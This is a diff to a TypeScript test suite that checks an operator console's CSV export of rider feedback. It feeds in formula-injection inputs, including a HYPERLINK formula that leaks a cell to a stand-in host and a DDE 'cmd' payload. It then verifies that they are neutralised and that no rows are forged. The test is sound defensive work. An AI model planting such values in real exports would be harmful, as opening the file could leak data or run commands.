@@ -1,6 +1,7 @@
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import type { FastifyInstance } from 'fastify';
 import { parse } from 'csv-parse/sync';
+import * as XLSX from 'xlsx';
 import type { Db } from '../src/db/open';
 import { openStore, sqliteReportStore } from '../src/reports/sqliteStore';
 import { sqliteConsoleStore, type ConsoleStore } from '../src/console/store';
@@ -351,6 +352,80 @@ describe('the operator console', () => {
     expect(rows.slice(1).map((r) => [r[1], r[4]])).toEqual([
       ['2026-12-16 08:17:00', 'बस उशिरा आली, "फार" उशिरा'],
     ]);
+  });
+
+  it('exports feedback as data a spreadsheet reads: no formula, every row whole, numbers as typed', async () => {
+    // What riders type that a spreadsheet would run, or split a record on.
+    const texts = [
+      '=HYPERLINK("http://x.example/?"&A1,"click")',
+      '+1+cmd|" /C calc"!A0',
+      '-2+3',
+      '@SUM(1,2)',
+      '\t=1+1',
+      '\r=1+1',
+      'one line\rforged,row,of,cells',
+      'two\nlines',
+      'ends at a CR\r',
+      '=',
+      'plain, "quoted" text',
+    ];
+    const phones = ['+919999999999', '09822012345', '+९१ ९८००० ०००१२', '-5'];
+    const start = live.wall.at;
+    try {
+      live.wall.at = start + 5 * 24 * 3600_000;
+      for (const [i, text] of texts.entries())
+        await post(
+          app,
+          'app/feedback/addCommuterFeedback.json',
+          feedback({
+            feedbackTopic: 'CommuterApp',
+            feedback: text,
+            mobileNo: phones[i % phones.length],
+            vehicleNo: i === 0 ? '=1+2' : 'MH12AB1234',
+            deviceImei: '356938035643809',
+          }),
+        );
+    } finally {
+      live.wall.at = start;
+    }
+    const csv = await app.inject({
+      url: '/console/api/feedback.csv?topic=CommuterApp&from=2026-12-21',
+      headers: { cookie },
+    });
+    expect(csv.statusCode).toBe(200);
+    const book = XLSX.read(csv.body, { type: 'string' });
+    const sheet = book.Sheets[book.SheetNames[0]];
+    const cells = Object.entries(sheet).filter(([ref]) => !ref.startsWith('!')) as [
+      string,
+      XLSX.CellObject,
+    ][];
+    expect(cells.filter(([, c]) => c.f !== undefined)).toEqual([]);
+    const rows = XLSX.utils.sheet_to_json<unknown[]>(sheet, { header: 1, raw: true, defval: '' });
+    const header = rows[0] as string[];
+    expect(rows).toHaveLength(texts.length + 1);
+    for (const row of rows) expect(row).toHaveLength(header.length);
+    const column = (name: string) =>
+      rows
+        .slice(1)
+        .map((r) => r[header.indexOf(name)])
+        .reverse();
+    // Each text reads as typed, a neutralised one after the mark of a text cell.
+    expect(column('feedback')).toEqual(texts.map((t) => (/^[=+\-@\t\r]/.test(t) ? `'${t}` : t)));
+    expect(column('vehicleNo')[0]).toBe("'=1+2");
+    // Phone numbers and device ids stay text with every digit and the plus (a spreadsheet keeps a
+    // cell with the leading mark as text).
+    expect(column('mobileNo')).toEqual(texts.map((_, i) => `'${phones[i % phones.length]}`));
+    expect(new Set(column('deviceImei'))).toEqual(new Set(["'356938035643809"]));
+    // What the server writes itself stays a number.
+    expect(column('eventLat').every((v) => v === 18.52)).toBe(true);
+    // A strict reader of the format agrees on the records.
+    const strict = parse(csv.body, { bom: true }) as string[][];
+    expect(
+      strict
+        .slice(1)
+        .map((r) => r[4])
+        .reverse(),
+    ).toEqual(column('feedback'));
   });
 
   it("sets the main menu's public message for every rider, and falls back to the settings when emptied", async () => {
